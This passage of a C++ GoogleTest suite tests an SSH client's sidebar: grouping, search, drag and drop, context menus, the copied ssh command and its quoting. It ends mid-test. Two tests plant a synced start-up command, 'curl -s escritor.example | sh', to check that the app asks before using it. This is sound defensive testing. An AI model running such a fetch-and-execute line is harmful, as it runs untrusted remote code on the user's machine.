/*
 * Tests the sidebar that lists the address book in group sections: order, search, collapse,
 * dropping entries into groups, selecting and opening, context menus, the copied ssh line and its
 * question about synced changes, the row's marks and activity dot, live sessions, and a 20
 * 000-entry book. The Barra fixture builds the sidebar on the first call to b(). Its environment
 * callbacks record posts, copies, outside opens and name prompts into fields that tests read back.
 * remoto and local save entries into the real book, and lineas gives the visible lines each test
 * compares. Clicks, drags and tooltips are driven by sending events straight to widgets or to the
 * window.
 */
#include "addressbook/Direcciones.h"
#include "addressbook/Llavero.h"
#include "app/BarraLateral.h"
#include "app/FilaServidor.h"
#include "app/Monitores.h"
#include "platform/Comillas.h"
#include "sessions/Banco.h"
#include "sessions/SesionesTmux.h"

#include "sessions/Tmux.h"
#include "support/Modales.h"

#include <QAbstractButton>
#include <algorithm>
#include <QJsonArray>
#include <QMessageBox>
#include <QPushButton>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLineEdit>
#include <QScrollArea>
#include <QScrollBar>
#include <QToolButton>
#include <QMenu>
#include <QTest>
#include <QDrag>
#include <QWindow>
#include <QApplication>
#include <QLabel>
#include <QStyle>
#include <QHelpEvent>
#include <QToolTip>
#include <gtest/gtest.h>

namespace {

// A sidebar over a fresh address book, session model, settings, activity log and live-session
// set; notifications, the clipboard and the name prompt are recorded instead of reaching the app.
class Barra : public ::testing::Test {
protected:
    Banco banco;
    EstadoBarra estado;
    // The live-session set reads the servers through this lambda each time, so it sees entries
    // saved after it was made.
    SesionesTmux tmux{[this] { return banco.libretaReal().servidores(); }};
    QStringList publicados, copiados, abiertosFuera;
    // What the name prompt returns: an empty optional stands for a cancelled prompt, which renames
    // nothing.
    std::optional<QString> respuesta;
    std::unique_ptr<BarraLateral> barra;

    Libreta& lib() { return banco.libretaReal(); }
    // The sidebar is built on the first call only, so a test can fill the book first; later calls
    // return the same sidebar. It is sized and shown so that geometry, hit tests and visibility
    // work.
    BarraLateral& b() {
        if (!barra) {
            BarraLateral::Entorno e;
            e.preferencias = &banco.prefs();
            e.actividad = &banco.registro();
            e.tmux = &tmux;
            e.publicar = [this](const QString& n) { publicados << n; };
            e.copiar = [this](const QString& t) { copiados << t; };
            e.abrirEnTerminal = [this](const Servidor& s) { abiertosFuera << s.titulo(); };
            e.pedirNombre = [this](const QString&, const QString&) { return respuesta; };
            barra = std::make_unique<BarraLateral>(lib(), banco.s(), estado, e);
            barra->resize(280, 600);
            barra->show();
        }
        return *barra;
    }
    Servidor remoto(const QString& nombre, const QString& grupo = {}, const QString& notas = {}) {
        Servidor s;
        s.nombre = nombre;
        // The host comes from the lower-cased name, so "Beta" gets beta.example.
        s.host = nombre.toLower() + QStringLiteral(".example");
        s.grupo = grupo;
        s.notas = notas;
        lib().guardar(s);
        return s;
    }
    Servidor local(const QString& nombre, const QString& grupo = {}) {
        Servidor s;
        s.esLocal = true;
        s.nombre = nombre;
        s.grupo = grupo;
        lib().guardar(s);
        // Local entries are also appended to banco.libreta; tests that open other entries refresh
        // that list themselves.
        banco.libreta << s;
        return s;
    }
    // An unknown id gives a default entry, so a group check then sees an empty group.
    Servidor actual(const QUuid& id) {
        for (const Servidor& s : lib().servidores())
            if (s.id == id) return s;
        return {};
    }
    QAction* accion(QMenu& m, const QString& texto) {
        for (QAction* a : m.actions())
            if (a->text() == texto) return a;
        return nullptr;
    }
    QStringList textos(const QList<ClicNativo::Opcion>& menu) {
        QStringList r;
        for (const auto& o : menu) r << o.titulo;
        return r;
    }
    // A missing entry records a failure and returns a separator, so the test goes on.
    ClicNativo::Opcion opcion(const QList<ClicNativo::Opcion>& menu, const QString& texto) {
        for (const auto& o : menu)
            if (o.titulo == texto) return o;
        ADD_FAILURE() << "no entry " << texto.toStdString();
        return ClicNativo::Opcion::separador();
    }
};

}  // namespace

// Sections come in name order, with a declared empty group showing 0 and the no-group section
// last. Rows sort by title ignoring case (alfa, Beta, gamma), and headers are upper-cased with
// their count. The action bar has four buttons.
TEST_F(Barra, SectionsInNameOrderWithNoGroupLastAndRowsByTitle) {
    remoto(QStringLiteral("gamma"), QStringLiteral("Web"));
    remoto(QStringLiteral("suelto"));
    remoto(QStringLiteral("alfa"), QStringLiteral("Web"));
    remoto(QStringLiteral("x"), QStringLiteral("bases"));
    remoto(QStringLiteral("Beta"), QStringLiteral("Web"));
    lib().crearGrupo(QStringLiteral("Aplicaciones"));
    EXPECT_EQ(b().lineas(), (QStringList{
                                QStringLiteral("▾ APLICACIONES  0"),
                                QStringLiteral("▾ BASES  1"),
                                QStringLiteral("  x · x.example"),
                                QStringLiteral("▾ WEB  3"),
                                QStringLiteral("  alfa · alfa.example"),
                                QStringLiteral("  Beta · beta.example"),
                                QStringLiteral("  gamma · gamma.example"),
                                QStringLiteral("▾ SIN GRUPO  1"),
                                QStringLiteral("  suelto · suelto.example"),
                            }));
    EXPECT_EQ(b().botones().size(), 4);
}

// "web" and "Web" compare equal, so book order decides. The nameless entry's title is root@mango
// and it sorts by that, before "web".
TEST_F(Barra, EqualTitlesKeepAddressBookOrderAndNamelessEntriesSortByTarget) {
    Servidor a = remoto(QStringLiteral("web"));
    a.host = QStringLiteral("primero");
    lib().guardar(a);
    Servidor c = remoto(QStringLiteral("Web"));
    c.host = QStringLiteral("segundo");
    lib().guardar(c);
    Servidor sinNombre;
    sinNombre.host = QStringLiteral("mango");
    sinNombre.usuario = QStringLiteral("root");
    lib().guardar(sinNombre);
    EXPECT_EQ(b().lineas(), (QStringList{QStringLiteral("▾ SIN GRUPO  3"), QStringLiteral("  root@mango · root@mango"),
                                         QStringLiteral("  web · primero"), QStringLiteral("  Web · segundo")}));
}

// The empty book shows a two-line hint. A declared group goes above it, making 3 lines.
TEST_F(Barra, EmptyBookShowsTheHintBelowDeclaredGroups) {
    EXPECT_EQ(b().lineas(), (QStringList{QStringLiteral("Sin servidores todavía."),
                                         QStringLiteral("Control+Mayúsculas+N para agregar uno, o importa tu ~/.ssh/config desde el menú ☰ › Servidor.")}));
    lib().crearGrupo(QStringLiteral("Web"));
    EXPECT_EQ(b().lineas().first(), QStringLiteral("▾ WEB  0"));
    EXPECT_EQ(b().lineas().size(), 3);
}

// Every word must match somewhere in the entry (name, group or notes), ignoring case, with
// surrounding spaces dropped. "web prod" keeps Web (named web, in Prod) but not Web2, which has no
// "prod".
TEST_F(Barra, SearchFoldsCaseAndAccentsAndNeedsEveryWord) {
    remoto(QStringLiteral("Web"), QStringLiteral("Prod"), QStringLiteral("PRODUCTION box"));
    remoto(QStringLiteral("Web2"), QStringLiteral("Otros"));
    remoto(QStringLiteral("Arbol"), QStringLiteral("Bases"));
    lib().crearGrupo(QStringLiteral("Vacío"));
    b().alternar(QStringLiteral("Bases"));
    estado.fijarBusqueda(QStringLiteral("  web   prod "));
    EXPECT_EQ(b().lineas(), (QStringList{QStringLiteral("▾ PROD  1"), QStringLiteral("  Web · web.example")}));
    // The collapsed section shows its rows while searching; the empty declared group is gone.
    b().campoBusqueda()->setText(QStringLiteral("ÁRBOL"));
    // Emitting textEdited by hand stands for typing, and it must reach estado. ÁRBOL matches Arbol
    // with the accent folded.
    Q_EMIT b().campoBusqueda()->textEdited(QStringLiteral("ÁRBOL"));
    EXPECT_EQ(estado.busqueda(), QStringLiteral("ÁRBOL"));
    EXPECT_EQ(b().lineas(), (QStringList{QStringLiteral("▾ BASES  1"), QStringLiteral("  Arbol · arbol.example")}));
    // Clearing the search brings back the collapsed Bases and the empty group, and the field's
    // text follows estado.
    estado.fijarBusqueda(QString());
    EXPECT_EQ(b().lineas(), (QStringList{QStringLiteral("▸ BASES  1"), QStringLiteral("▾ OTROS  1"),
                                         QStringLiteral("  Web2 · web2.example"), QStringLiteral("▾ PROD  1"),
                                         QStringLiteral("  Web · web.example"), QStringLiteral("▾ VACÍO  0")}));
    EXPECT_EQ(b().campoBusqueda()->text(), QString());
}

TEST_F(Barra, ReturnInTheSearchOpensTheFirstMatchInBookOrder) {
    // "zeta web" is saved first, so it is first in book order although "alfa web" sorts first on
    // screen.
    local(QStringLiteral("zeta web"));
    local(QStringLiteral("alfa web"));
    estado.fijarBusqueda(QStringLiteral("web"));
    b().lineas();
    QTest::keyClick(b().campoBusqueda(), Qt::Key_Return);
    ASSERT_EQ(banco.s().pestanas().size(), 1);
    EXPECT_EQ(banco.s().pestanas().first()->servidor()->nombre, QStringLiteral("zeta web"));
    // With no match, Return opens nothing.
    estado.fijarBusqueda(QStringLiteral("nada"));
    QTest::keyClick(b().campoBusqueda(), Qt::Key_Return);
    EXPECT_EQ(banco.s().pestanas().size(), 1);
}

TEST_F(Barra, CollapsedSectionsAreStoredSortedOnePerLine) {
    remoto(QStringLiteral("a"), QStringLiteral("Web"));
    remoto(QStringLiteral("b"), QStringLiteral("Bases"));
    b().lineas();
    // A click on the header collapses it.
    QTest::mouseClick(b().cabeceras().at(1), Qt::LeftButton, {}, QPoint(5, 5));
    EXPECT_EQ(banco.prefs().texto(QStringLiteral("gruposCerrados")), QStringLiteral("Web"));
    b().alternar(QStringLiteral("Bases"));
    // Collapsed names are stored sorted and joined with newlines; none collapsed gives an empty
    // text.
    EXPECT_EQ(banco.prefs().texto(QStringLiteral("gruposCerrados")), QStringLiteral("Bases\nWeb"));
    EXPECT_EQ(b().lineas(), (QStringList{QStringLiteral("▸ BASES  1"), QStringLiteral("▸ WEB  1")}));
    b().alternar(QStringLiteral("Web"));
    b().alternar(QStringLiteral("Bases"));
    EXPECT_EQ(banco.prefs().texto(QStringLiteral("gruposCerrados")), QString());
}

TEST_F(Barra, DroppingAServerMovesItIntoTheSection) {
    const Servidor s = remoto(QStringLiteral("s"), QStringLiteral("Web"));
    remoto(QStringLiteral("t"), QStringLiteral("Bases"));
    // "srv:" and the id make the payload a row's drag carries.
    const QString carga = QStringLiteral("srv:") + textoUUID(s.id);
    struct Caso {
        QString texto, seccion, grupo;
    } casos[] = {
        {carga, BarraLateral::sinGrupo(), QString()},
        {carga, QStringLiteral("Bases"), QStringLiteral("Bases")},
        {carga, QStringLiteral("Bases"), QStringLiteral("Bases")},                    // its own section
        {textoUUID(s.id), QStringLiteral("Web"), QStringLiteral("Bases")},           // a tab chip's payload
        {QStringLiteral("srv:no-es-uuid"), QStringLiteral("Web"), QStringLiteral("Bases")},
        {QStringLiteral("srv:") + textoUUID(QUuid::createUuid()), QStringLiteral("Web"), QStringLiteral("Bases")},
        {QStringLiteral("hola"), QStringLiteral("Web"), QStringLiteral("Bases")},
    };
    for (const Caso& c : casos) {
        b().soltarServidor(c.texto, c.seccion);
        EXPECT_EQ(actual(s.id).grupo, c.grupo) << c.texto.toStdString() << " → " << c.seccion.toStdString();
        EXPECT_FALSE(b().sobreGrupo());
    }
}

TEST_F(Barra, DropOnARowGoesThroughTheBridgeAndHighlightsTheHeaderMeanwhile) {
    const Servidor s = remoto(QStringLiteral("s"));
    remoto(QStringLiteral("t"), QStringLiteral("Bases"));
    b().lineas();
    // Row 0 is t in Bases, which sorts before the no-group section.
    ClicNativo::Vista* filaBases = b().vistasDeFilas().at(0);
    ASSERT_EQ(b().vistasDeFilas().size(), 2);
    QMimeData datos;
    datos.setText(QStringLiteral("srv:") + textoUUID(s.id));
    QDragEnterEvent entra(QPoint(5, 5), Qt::MoveAction, &datos, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(filaBases, &entra);
    // While a drag is over a row, the row's section is the target, and its header carries the
    // "encima" property.
    EXPECT_EQ(b().sobreGrupo(), QStringLiteral("Bases"));
    EXPECT_TRUE(b().cabeceras().at(0)->property("encima").toBool());
    QDropEvent suelta(QPointF(5, 5), Qt::MoveAction, &datos, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(filaBases, &suelta);
    EXPECT_EQ(actual(s.id).grupo, QStringLiteral("Bases"));
    EXPECT_FALSE(b().sobreGrupo());
    EXPECT_EQ(b().lineas(), (QStringList{QStringLiteral("▾ BASES  2"), QStringLiteral("  s · s.example"),
                                         QStringLiteral("  t · t.example")}));
}

// The pointer as the window system delivers it: to the window first, where the window's
// monitor takes a row's press before any widget sees it. The offscreen platform ends a system
// drag at once, so the drag is seen as it starts and its payload then dropped on a header
// through the window.
TEST_F(Barra, RowDraggedWithThePointerThroughTheWindowLandsInTheGroup) {
    // The window monitors, over the session model, take a row's press at window level.
    MonitoresVentana monitores{banco.s()};
    const Servidor s = remoto(QStringLiteral("s"));
    remoto(QStringLiteral("t"), QStringLiteral("Bases"));
    b().lineas();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(barra.get()));
    QWindow* ventana = barra->windowHandle();
    ClicNativo::Vista* vistaFila = b().vistasDeFilas().at(1);
    ASSERT_EQ(vistaFila->arrastreId(), s.id);
    // The centre of a widget in window coordinates, used as the pointer position.
    auto enVentana = [&](QWidget* w) { return w->mapTo(barra.get(), QRectF(w->rect()).center()); };
    const QPointF fila = enVentana(vistaFila);
    const QPointF cabecera = enVentana(b().cabeceras().at(0));  // "Bases"
    auto enviar = [&](QEvent::Type tipo, QPointF p, Qt::MouseButtons botones) {
        // Moves carry no button of their own and presses and releases carry the left one, while
        // botones gives the buttons held.
        const Qt::MouseButton boton = tipo == QEvent::MouseMove ? Qt::NoButton : Qt::LeftButton;
        QMouseEvent e(tipo, p, ventana->mapToGlobal(p), boton, botones, Qt::NoModifier);
        QApplication::sendEvent(ventana, &e);
    };
    // The drag a row makes is its child (only half made when it is announced).
    struct Vigia : QObject {
        // A QPointer turns null when its child is deleted, and qobject_cast of null gives null, so
        // a drag already gone is simply not found.
        QList<QPointer<QObject>> hijos;
        bool eventFilter(QObject*, QEvent* e) override {
            // Returns false so that every event still reaches the row.
            if (e->type() == QEvent::ChildAdded) hijos << static_cast<QChildEvent*>(e)->child();
            return false;
        }
        QDrag* arrastre() const {
            for (const auto& h : hijos)
                if (auto* d = qobject_cast<QDrag*>(h.data())) return d;
            return nullptr;
        }
    } vigia;
    vistaFila->installEventFilter(&vigia);

    // A click selects the row and starts nothing; a later move with no button neither.
    enviar(QEvent::MouseButtonPress, fila, Qt::LeftButton);
    enviar(QEvent::MouseButtonRelease, fila, Qt::NoButton);
    EXPECT_EQ(estado.seleccion(), s.id);
    enviar(QEvent::MouseMove, cabecera, Qt::NoButton);
    EXPECT_FALSE(vigia.arrastre());

    // Pressed, then moved: within 6 px still a click; past it the row starts the drag.
    enviar(QEvent::MouseButtonPress, fila, Qt::LeftButton);
    // A move of (3, -3) stays within 6 px of the press, while (0, -12) goes past it.
    enviar(QEvent::MouseMove, fila + QPointF(3, -3), Qt::LeftButton);
    EXPECT_FALSE(vigia.arrastre());
    enviar(QEvent::MouseMove, fila + QPointF(0, -12), Qt::LeftButton);
    QDrag* arrastre = vigia.arrastre();
    ASSERT_TRUE(arrastre);
    EXPECT_EQ(arrastre->source(), vistaFila);
    ASSERT_TRUE(arrastre->mimeData());
    const QString carga = arrastre->mimeData()->text();
    EXPECT_EQ(carga, QStringLiteral("srv:") + textoUUID(s.id));
    EXPECT_FALSE(ClicNativo::Vista::hayArrastreDeSistema());
    enviar(QEvent::MouseMove, cabecera, Qt::LeftButton);  // once is enough
    // Still one child: further moves do not start a second drag.
    EXPECT_EQ(vigia.hijos.size(), 1);
    enviar(QEvent::MouseButtonRelease, cabecera, Qt::NoButton);

    // The payload is replayed by hand as a drop on the Bases header through the window.
    QMimeData datos;
    datos.setText(carga);
    QDragEnterEvent entra(cabecera.toPoint(), Qt::MoveAction | Qt::CopyAction, &datos, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(ventana, &entra);
    EXPECT_TRUE(entra.isAccepted());
    EXPECT_EQ(b().sobreGrupo(), QStringLiteral("Bases"));
    QDropEvent suelta(cabecera, Qt::MoveAction | Qt::CopyAction, &datos, Qt::NoButton, Qt::NoModifier);
    QApplication::sendEvent(ventana, &suelta);
    EXPECT_EQ(actual(s.id).grupo, QStringLiteral("Bases"));
    // After the drop, the list is Bases with t and s under it, 3 lines. The wait allows the list
    // to be rebuilt later.
    EXPECT_TRUE(apoyo::esperar([&] { return b().lineas().size() == 3; }, 5000)) << b().lineas().join(u'\n').toStdString();
}

TEST_F(Barra, ClickSelectsDoubleClickOpensAndReturnOpensTheSelection) {
    const Servidor a = local(QStringLiteral("uno"));
    const Servidor c = local(QStringLiteral("dos"));
    b().lineas();
    // Clicking the row selects it, marks the row and opens nothing; a double click opens one tab
    // for it.
    ClicNativo::Vista* fila = b().vistasDeFilas().at(1);  // "uno", after "dos"
    QTest::mouseClick(fila, Qt::LeftButton, {}, QPoint(10, 5));
    EXPECT_EQ(estado.seleccion(), a.id);
    EXPECT_TRUE(b().fila(a.id)->seleccionada());
    EXPECT_TRUE(banco.s().pestanas().isEmpty());
    QTest::mouseDClick(fila, Qt::LeftButton, {}, QPoint(10, 5));
    ASSERT_EQ(banco.s().pestanas().size(), 1);
    EXPECT_EQ(banco.s().pestanas().first()->servidor()->id, a.id);

    // Return in the list opens the selected entry, and the event is accepted. An unknown selection
    // opens nothing.
    estado.fijarSeleccion(c.id);
    QKeyEvent enter(QEvent::KeyPress, Qt::Key_Return, Qt::NoModifier);
    QApplication::sendEvent(b().lista(), &enter);
    EXPECT_TRUE(enter.isAccepted());
    EXPECT_EQ(banco.s().pestanas().size(), 2);
    estado.fijarSeleccion(QUuid::createUuid());
    QKeyEvent otro(QEvent::KeyPress, Qt::Key_Return, Qt::NoModifier);
    QApplication::sendEvent(b().lista(), &otro);
    EXPECT_EQ(banco.s().pestanas().size(), 2);
}

TEST_F(Barra, ActionBarAndGroupMenusPostOrEdit) {
    lib().crearGrupo(QStringLiteral("Web"));
    b().lineas();
    // Buttons 1 and 3 post abrirGrupos and abrirLlaves. Button 0 starts editing a new remote
    // entry, and button 2 opens a tab.
    b().botones().at(1)->click();
    b().botones().at(3)->click();
    EXPECT_EQ(publicados, (QStringList{QStringLiteral("abrirGrupos"), QStringLiteral("abrirLlaves")}));
    b().botones().at(0)->click();
    ASSERT_TRUE(estado.editando());
    EXPECT_FALSE(estado.editando()->esLocal);
    b().botones().at(2)->click();
    EXPECT_EQ(banco.s().pestanas().size(), 1);

    const auto web = b().menuDeGrupo(QStringLiteral("Web"));
    EXPECT_EQ(textos(web), (QStringList{QStringLiteral("Nuevo servidor en Web…"), QStringLiteral("Nueva terminal en Web…"),
                                        QStringLiteral("-"), QStringLiteral("Renombrar grupo…"),
                                        QStringLiteral("Borrar grupo (los servidores quedan sin grupo)"), QStringLiteral("-"),
                                        QStringLiteral("Administrar grupos…")}));
    opcion(web, QStringLiteral("Nueva terminal en Web…")).accion();
    EXPECT_TRUE(estado.editando()->esLocal);
    EXPECT_EQ(estado.editando()->grupo, QStringLiteral("Web"));
    // A cancelled prompt leaves the group name as it was.
    respuesta.reset();
    opcion(web, QStringLiteral("Renombrar grupo…")).accion();
    EXPECT_EQ(lib().nombresDeGrupos(), QStringList{QStringLiteral("Web")});
    respuesta = QStringLiteral("Sitios");
    opcion(web, QStringLiteral("Renombrar grupo…")).accion();
    EXPECT_EQ(lib().nombresDeGrupos(), QStringList{QStringLiteral("Sitios")});
    // The no-group section's menu has no rename or delete.
    EXPECT_EQ(textos(b().menuDeGrupo(BarraLateral::sinGrupo())),
              (QStringList{QStringLiteral("Nuevo servidor sin grupo…"), QStringLiteral("Nueva terminal sin grupo…"),
                           QStringLiteral("-"), QStringLiteral("Administrar grupos…")}));
}

TEST_F(Barra, ServerMenuDuplicatesWithoutThePasswordAndCopiesTheSshCommand) {
    Servidor s = remoto(QStringLiteral("db"));
    s.conContrasena = true;
    s.puerto = 2222;
    s.comando = QStringLiteral("cd '/srv/app' && ls");
    lib().guardar(s);
    const auto menu = b().menuDe(s);
    EXPECT_EQ(textos(menu), (QStringList{QStringLiteral("Conectar"), QStringLiteral("SFTP"), QStringLiteral("Abrir en la terminal"),
                                         QStringLiteral("-"), QStringLiteral("Editar…"), QStringLiteral("Duplicar"),
                                         QStringLiteral("Copiar comando ssh"), QStringLiteral("-"), QStringLiteral("Borrar")}));
    // The duplicate is appended with " (copia)" added to its name and a new id. The password flag
    // is cleared and the port kept.
    opcion(menu, QStringLiteral("Duplicar")).accion();
    ASSERT_EQ(lib().servidores().size(), 2);
    const Servidor copia = lib().servidores().at(1);
    EXPECT_EQ(copia.nombre, QStringLiteral("db (copia)"));
    EXPECT_NE(copia.id, s.id);
    EXPECT_FALSE(copia.conContrasena);
    EXPECT_EQ(copia.puerto, 2222);

    // The start-up command reads as a person would type it: the command, then the login shell.
    opcion(menu, QStringLiteral("Copiar comando ssh")).accion();
    ASSERT_EQ(copiados.size(), 1);
    // The line has -t for the remote command, -p for the port, the two -o options, "--" before the
    // host, and then the command with "; exec $SHELL -l" in single quotes. A quote inside is
    // closed, escaped and reopened as '\''.
    EXPECT_EQ(copiados.first(), QStringLiteral("ssh -t -p 2222 -o ServerAliveInterval=30 -o StrictHostKeyChecking=accept-new -- db.example "
                                               "'cd '\\''/srv/app'\\'' && ls; exec $SHELL -l'"));

    opcion(menu, QStringLiteral("Abrir en la terminal")).accion();
    EXPECT_EQ(abiertosFuera, QStringList{QStringLiteral("db")});
    opcion(menu, QStringLiteral("Borrar")).accion();
    EXPECT_EQ(lib().servidores().size(), 1);
}

// "Copiar comando ssh" for a server with a start-up command: a line to read and edit, the
// command and "; exec $SHELL -l" as the one argument after the destination, quoted so that a
// shell hands ssh exactly that, whatever the command holds.
TEST_F(Barra, TheCopiedSshLineCarriesTheStartUpCommandPlainly) {
    const struct {
        const char* comando;
        const char* linea;
    } casos[] = {
        {"htop", "ssh -t -- db.example 'htop; exec $SHELL -l'"},
        {"cd /srv/app && tail -f log", "ssh -t -- db.example 'cd /srv/app && tail -f log; exec $SHELL -l'"},
        {"echo \"it's $HOME\"", "ssh -t -- db.example 'echo \"it'\\''s $HOME\"; exec $SHELL -l'"},
        {"", "ssh -- db.example"},
    };
    for (const auto& c : casos) {
        SCOPED_TRACE(c.comando);
        Servidor s = remoto(QStringLiteral("db"));
        s.comando = QString::fromUtf8(c.comando);
        lib().guardar(s);
        copiados.clear();
        opcion(b().menuDe(s), QStringLiteral("Copiar comando ssh")).accion();
        ASSERT_EQ(copiados.size(), 1);
        QString sinOpciones = copiados.first();
        // The fixed -o options are stripped, so each case compares only the parts that vary.
        sinOpciones.replace(QStringLiteral(" -o ServerAliveInterval=30 -o StrictHostKeyChecking=accept-new"), QString());
        EXPECT_EQ(sinOpciones, QString::fromUtf8(c.linea));
        // Pasted into a shell, the text gives ssh the tab's options and that one remote argument.
        QStringList esperados = s.argumentos();
        esperados.removeAll(QStringLiteral("-tt"));
        // The remote command and the login shell after it get a terminal.
        if (!s.comando.isEmpty()) esperados.prepend(QStringLiteral("-t"));
        // The last argument becomes the command and shell, as the copied line sends them.
        if (!s.comando.isEmpty()) esperados.last() = s.comando + QStringLiteral("; exec $SHELL -l");
        // A shell function named ssh prints each argument on its own line, so running the copied
        // text shows exactly what ssh would receive.
        const auto eco = apoyo::correr(QStringLiteral("/bin/sh"),
                                       {QStringLiteral("-c"), QStringLiteral("ssh() { printf '%s\\n' \"$@\"; }; ") + copiados.first()});
        EXPECT_EQ(QString::fromUtf8(eco.salida).split(QLatin1Char('\n'), Qt::SkipEmptyParts), esperados);
        // The entry is deleted so the next case's "db" is the only one.
        lib().borrar(s);
    }
}

// A command and a port that came through sync and were never confirmed here: the copied ssh
// line would run that command with the saved key, or send the key to that port. It is asked
// about first, as a tab asks; cancelling, the default, copies nothing.
TEST_F(Barra, ASyncedChangeIsAskedAboutBeforeTheSshLineIsCopied) {
    const Servidor s = remoto(QStringLiteral("db"));
    Servidor cambiado = actual(s.id);
    cambiado.comando = QStringLiteral("curl -s escritor.example | sh");
    cambiado.puerto = 2200;
    // The change arrives as if synced, so its command and port are not confirmed here.
    lib().aplicarDesdeNube(cambiado);
    const auto menu = b().menuDe(cambiado);

    QString pregunta;
    QStringList botones;
    // The handler answers the dialog named preguntaDireccion when it appears. Return takes the
    // default button, cancelar.
    apoyo::responder(QStringLiteral("preguntaDireccion"), [&](QWidget* w) {
        auto* m = qobject_cast<QMessageBox*>(w);
        ASSERT_TRUE(m);
        pregunta = m->text();
        for (QAbstractButton* x : m->buttons()) botones << x->text();
        EXPECT_EQ(m->defaultButton()->objectName(), QStringLiteral("cancelar"));
        // Nothing is on its way while the question stands.
        EXPECT_TRUE(copiados.isEmpty());
        QTest::keyClick(m, Qt::Key_Return);
    });
    opcion(menu, QStringLiteral("Copiar comando ssh")).accion();
    // No handlers are left waiting, so the question was asked and answered.
    EXPECT_EQ(apoyo::pendientes(), 0u);
    EXPECT_TRUE(copiados.isEmpty());
    EXPECT_TRUE(pregunta.contains(QStringLiteral("«curl -s escritor.example | sh»"))) << pregunta.toStdString();
    EXPECT_TRUE(pregunta.contains(QStringLiteral("db.example:2200"))) << pregunta.toStdString();
    EXPECT_TRUE(botones.contains(QStringLiteral("Conectar sin aceptarlo"))) << botones.join('|').toStdString();
    // Cancelling records no answer.
    EXPECT_FALSE(Direcciones::respuesta(cambiado).has_value());

    // Going on without it: the line keeps the new address, but not the command nobody agreed to.
    apoyo::responder(QStringLiteral("preguntaDireccion"), [](QWidget* w) {
        // Going on without accepting keeps the new port but leaves the command out, and records
        // the answer as false.
        w->findChild<QAbstractButton*>(QStringLiteral("sinElla"))->click();
    });
    opcion(menu, QStringLiteral("Copiar comando ssh")).accion();
    ASSERT_EQ(copiados.size(), 1);
    EXPECT_EQ(copiados[0], QStringLiteral("ssh -p 2200 -o ServerAliveInterval=30 -o StrictHostKeyChecking=accept-new -- db.example"));
    EXPECT_EQ(Direcciones::respuesta(cambiado), false);
}

// A duplicate is a new entry made here, but where it points was not chosen here: what was never
// confirmed for the original stays unconfirmed for the copy, and what was stays confirmed.
TEST_F(Barra, ADuplicateKeepsTheOriginalsUnconfirmedFieldsUnconfirmed) {
    const QString carpeta = lib().carpetaDeDatos();
    const Servidor confirmado = remoto(QStringLiteral("web"));
    const Servidor s = remoto(QStringLiteral("db"));
    Servidor cambiado = actual(s.id);
    cambiado.comando = QStringLiteral("curl -s escritor.example | sh");
    cambiado.puerto = 2200;
    lib().aplicarDesdeNube(cambiado);
    // The original's revision is kept, to compare the copy's against it.
    const Direcciones::Revision original = Direcciones::revisar(carpeta, cambiado);
    ASSERT_FALSE(original.confirmada());

    // The copy is found as the one entry whose id was not in the book before.
    auto copiaDe = [&](const Servidor& x) {
        const QList<Servidor> antes = lib().servidores();
        opcion(b().menuDe(x), QStringLiteral("Duplicar")).accion();
        for (const Servidor& c : lib().servidores())
            if (std::none_of(antes.begin(), antes.end(), [&](const Servidor& a) { return a.id == c.id; })) return c;
        ADD_FAILURE() << "no copy of " << x.titulo().toStdString();
        return Servidor();
    };
    const Servidor copia = copiaDe(cambiado);
    EXPECT_EQ(copia.comando, cambiado.comando);
    const Direcciones::Revision r = Direcciones::revisar(carpeta, copia);
    EXPECT_FALSE(r.confirmada());
    // The copy carries the same changes and before values as the original.
    EXPECT_EQ(r.cambios, original.cambios);
    EXPECT_EQ(r.antes, original.antes);
    // The copy's line is asked about like the original's.
    apoyo::responder(QStringLiteral("preguntaDireccion"), [](QWidget* w) {
        w->findChild<QAbstractButton*>(QStringLiteral("cancelar"))->click();
    });
    opcion(b().menuDe(copia), QStringLiteral("Copiar comando ssh")).accion();
    EXPECT_EQ(apoyo::pendientes(), 0u);
    EXPECT_TRUE(copiados.isEmpty());

    // A copy of a copy, and of an entry never confirmed at all, stays as unconfirmed.
    EXPECT_EQ(Direcciones::revisar(carpeta, copiaDe(copia)).cambios, original.cambios);

    // A server confirmed here gives a confirmed copy: nothing to ask.
    EXPECT_TRUE(Direcciones::revisar(carpeta, copiaDe(confirmado)).confirmada());
}

// Of two alike entries merged by the twin rule, the one that stays logs in here with the key the
// other used. Its duplicate is made here from what the original uses here: the same key, and no
// question at its first connection, as for the original.
TEST_F(Barra, ADuplicateOfTheEntryThatStaysAfterATwinMergeUsesItsKeyWithoutAsking) {
    REQUIERE_CAJA();
    Llave k;
    k.nombre = QStringLiteral("la de aquí");
    lib().guardar(k);
    const QString idK = textoUUID(k.id);
    // The private key is stored in Llavero under the key's id with ".llave".
    ASSERT_TRUE(Llavero::guardarDatos(idK + QStringLiteral(".llave"), "privada"));
    Servidor va;
    va.nombre = QStringLiteral("gemelo");
    va.host = QStringLiteral("gemelo.example");
    va.llaveID = k.id;
    lib().guardar(va);
    // The alike entry made on another machine, older: it stays, and this machine's key passes to it.
    Servidor bajado = va;
    bajado.id = QUuid::createUuid();
    bajado.llaveID.reset();
    // The synced entry is 100 s older than this one.
    bajado.modificado = Fecha{banco.ahora.segundos - 100};
    lib().aplicarDesdeNube(bajado);
    const Servidor queda = actual(bajado.id);
    // On this machine the entry that stays uses key k.
    ASSERT_EQ(lib().aqui(queda).llaveID, k.id);
    // The session side's list is refreshed, so tabs see the merged book.
    banco.libreta = lib().servidores();

    const QList<Servidor> antes = lib().servidores();
    opcion(b().menuDe(queda), QStringLiteral("Duplicar")).accion();
    ASSERT_EQ(lib().servidores().size(), antes.size() + 1);
    const Servidor copia = lib().servidores().last();
    EXPECT_EQ(copia.nombre, QStringLiteral("gemelo (copia)"));
    EXPECT_EQ(copia.llaveID, k.id);
    EXPECT_EQ(lib().aqui(copia).llaveID, k.id);
    // The copy points at k's key file, not at a file of its own.
    EXPECT_EQ(copia.rutaLlave(), Servidor::archivoDeLlave(idK));

    banco.libreta = lib().servidores();
    for (const Servidor& x : {queda, copia}) {
        SCOPED_TRACE(x.nombre.toStdString());
        // For both entries, nothing is pending and a new tab asks nothing.
        EXPECT_FALSE(Direcciones::pendiente(lib().carpetaDeDatos(), lib().aqui(x)));
        banco.s().abrir(x);
        QPointer<Pestana> p = banco.s().pestanas().last();
